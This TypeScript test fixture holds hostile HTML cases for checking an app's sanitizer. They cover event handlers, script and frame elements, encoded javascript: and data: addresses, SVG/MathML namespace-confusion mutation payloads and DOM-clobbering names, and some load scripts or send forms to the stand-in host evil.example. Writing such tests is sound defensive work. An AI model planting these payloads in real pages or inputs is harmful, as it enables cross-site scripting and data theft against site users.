// Hostile HTML, by class, for the pages the app writes from the back end's HTML. The unit tests
// read each case's built page with a DOM; the browser tests load it with scripts on and count
// what fires and what is fetched. A payload that runs calls `alert(1)` or sets `__fired` on the
// page (or its parent), and every outside address is on EVIL_HOST, so that either is seen.

export const EVIL_HOST = 'evil.example';

type HostileClass =
  'event handler' | 'element' | 'address' | 'namespace confusion' | 'shadowed name';

export interface HostileCase {
  kind: HostileClass;
  name: string;
  html: string;
}

const evil = `https://${EVIL_HOST}`;

const table: readonly [HostileClass, string, string][] = [
  // Attributes that run script.
  ['event handler', 'img onerror', '<img src=x onerror=alert(1)>'],
  ['event handler', 'mixed-case handler', '<IMG SRC=x OnErRoR="window.parent.__fired=1">'],
  ['event handler', 'slashes between attributes', '<img/src=x/onerror=alert(1)>'],
  ['event handler', 'entity-encoded handler body', '<img src=x onerror="&#97;lert(1)">'],
  ['event handler', 'svg onload', '<svg onload=alert(1)></svg>'],
  ['event handler', 'body onload', '<body onload=alert(1)>text'],
  ['event handler', 'autofocus onfocus', '<input autofocus onfocus=alert(1)>'],
  [
    'event handler',
    'details ontoggle',
    '<details open ontoggle=alert(1)><summary>s</summary></details>',
  ],
  ['event handler', 'handler on a kept link', `<a href="${evil}/" onmouseover=alert(1)>x</a>`],
  ['event handler', 'style with an expression', '<p style="width:expression(alert(1))">x</p>'],
  // Elements that run, load or send something.
  ['element', 'inline script', '<script>alert(1)</script>'],
  ['element', 'upper-case script', '<SCRIPT>window.parent.__fired=1</SCRIPT>'],
  ['element', 'script left open', '<p>x</p><script>alert(1)'],
  ['element', 'remote script', `<script src="${evil}/x.js"></script>`],
  [
    'element',
    'data frame',
    '<iframe src="data:text/html,<script>parent.__fired=1</script>"></iframe>',
  ],
  ['element', 'srcdoc frame', '<iframe srcdoc="<script>parent.__fired=1</script>"></iframe>'],
  ['element', 'remote frame', `<iframe src="${evil}/frame"></iframe>`],
  ['element', 'data object', '<object data="data:text/html,<script>alert(1)</script>"></object>'],
  ['element', 'remote object', `<object data="${evil}/x.swf"></object>`],
  ['element', 'data embed', '<embed src="data:text/html,<script>alert(1)</script>">'],
  ['element', 'base address', `<base href="${evil}/"><a href="page">x</a><img src="p.png">`],
  [
    'element',
    'refresh to script',
    '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  ],
  ['element', 'refresh away', `<meta http-equiv="refresh" content="0;url=${evil}/">`],
  [
    'element',
    'form sent away',
    `<form action="${evil}/"><input name=q autofocus><button>Go</button></form>`,
  ],
  ['element', 'remote style sheet', `<link rel="stylesheet" href="${evil}/x.css">`],
  [
    'element',
    'style element loading',
    `<style>@import '${evil}/x.css'; body{background:url(${evil}/b.png)}</style>`,
  ],
  ['element', 'style attribute loading', `<div style="background:url(${evil}/b.png)">x</div>`],
  ['element', 'picture sources', `<img srcset="${evil}/a.png 1x"><video poster="${evil}/p.png">`],
  // Addresses that run script or carry a document.
  ['address', 'javascript link', '<a href="javascript:alert(1)">x</a>'],
  ['address', 'mixed-case scheme', '<a href="JaVaScRiPt:alert(1)">x</a>'],
  ['address', 'leading space', '<a href=" javascript:alert(1)">x</a>'],
  ['address', 'tab reference in the scheme', '<a href="jav&#x09;ascript:alert(1)">x</a>'],
  ['address', 'named tab in the scheme', '<a href="java&Tab;script:alert(1)">x</a>'],
  ['address', 'newline in the scheme', '<a href="java\nscript:alert(1)">x</a>'],
  ['address', 'decimal reference', '<a href="&#106;avascript:alert(1)">x</a>'],
  [
    'address',
    'every letter a reference',
    '<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;alert(1)">x</a>',
  ],
  ['address', 'named colon', '<a href="javascript&colon;alert(1)">x</a>'],
  ['address', 'vbscript', '<a href="vbscript:msgbox(1)">x</a>'],
  ['address', 'data document', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
  [
    'address',
    'base64 data document',
    '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  ],
  ['address', 'script as a picture', '<img src="javascript:alert(1)">'],
  ['address', 'svg document as a picture', '<img src="data:image/svg+xml,<svg onload=alert(1)>">'],
  // Markup that a parser reads differently inside SVG or MathML.
  [
    'namespace confusion',
    'style closed inside svg',
    '<svg></p><style><a id="</style><img src=x onerror=alert(1)>">',
  ],
  ['namespace confusion', 'script in svg', '<svg><script>alert(1)</script></svg>'],
  ['namespace confusion', 'style in svg', '<svg><style><img src=x onerror=alert(1)></style></svg>'],
  [
    'namespace confusion',
    'table inside mathml',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style>',
  ],
  [
    'namespace confusion',
    'cdata inside mathml',
    '<math><mi><table><mglyph><style><![CDATA[</style><img src=x onerror=alert(1)>]]>',
  ],
  [
    'namespace confusion',
    'foreign object',
    '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>',
  ],
  [
    'namespace confusion',
    'svg animation',
    '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  ],
  [
    'namespace confusion',
    'svg link to script',
    '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">x</text></a></svg>',
  ],
  [
    'namespace confusion',
    'noscript title',
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
  ],
  ['namespace confusion', 'comment around markup', '<!--><img src=x onerror=alert(1)>-->'],
  // Names that shadow the DOM's own properties.
  ['shadowed name', 'img named addEventListener', '<img name="addEventListener" src=x>'],
  ['shadowed name', 'form named addEventListener', '<form name="addEventListener"></form>'],
  ['shadowed name', 'link with the id closest', `<a id="closest" href="${evil}/">x</a>`],
  [
    'shadowed name',
    'form fields named like methods',
    '<form id="f"><input name="getAttribute"><input name="closest"></form>',
  ],
  ['shadowed name', 'image named body', '<img name="body"><img id="location">'],
];

export const hostileCases: readonly HostileCase[] = table.map(([kind, name, html]) => ({
  kind,
  name,
  html,
}));

/**
 * An extra with a link of every kind a page can hold, each to its own address on `host`, and
 * what a tap on each should open. Used where the links are tapped in the browser.
 */
export function linkKinds(host: string) {
  const to = (path: string) => `https://${host}/${path}`;
  const links = [
    {
      kind: 'a[href]',
      address: to('plain'),
      html: `<p><a href="${to('plain')}">Plain link</a></p>`,
    },
    {
      kind: 'area[href]',
      address: to('area'),
      html:
        `<map name="m"><area shape="rect" coords="0,0,200,40" href="${to('area')}" alt="Map area"></map>` +
        '<img usemap="#m" alt="Image map" width="200" height="40" src="data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=">',
    },
    {
      kind: 'svg a href',
      address: to('svg-href'),
      html: `<svg width="200" height="30"><a href="${to('svg-href')}"><text x="0" y="20">SVG link</text></a></svg>`,
    },
    {
      kind: 'svg a xlink:href',
      address: to('svg-xlink'),
      html: `<svg width="200" height="30"><a xlink:href="${to('svg-xlink')}"><text x="0" y="20">SVG xlink</text></a></svg>`,
    },
    {
      kind: 'link inside an element named addEventListener',
      address: to('shadowed'),
      html: `<form name="addEventListener"><img name="addEventListener"><a href="${to('shadowed')}">Shadowed link</a></form>`,
    },
  ];
  return { links, html: links.map((link) => link.html).join('\n') };
}
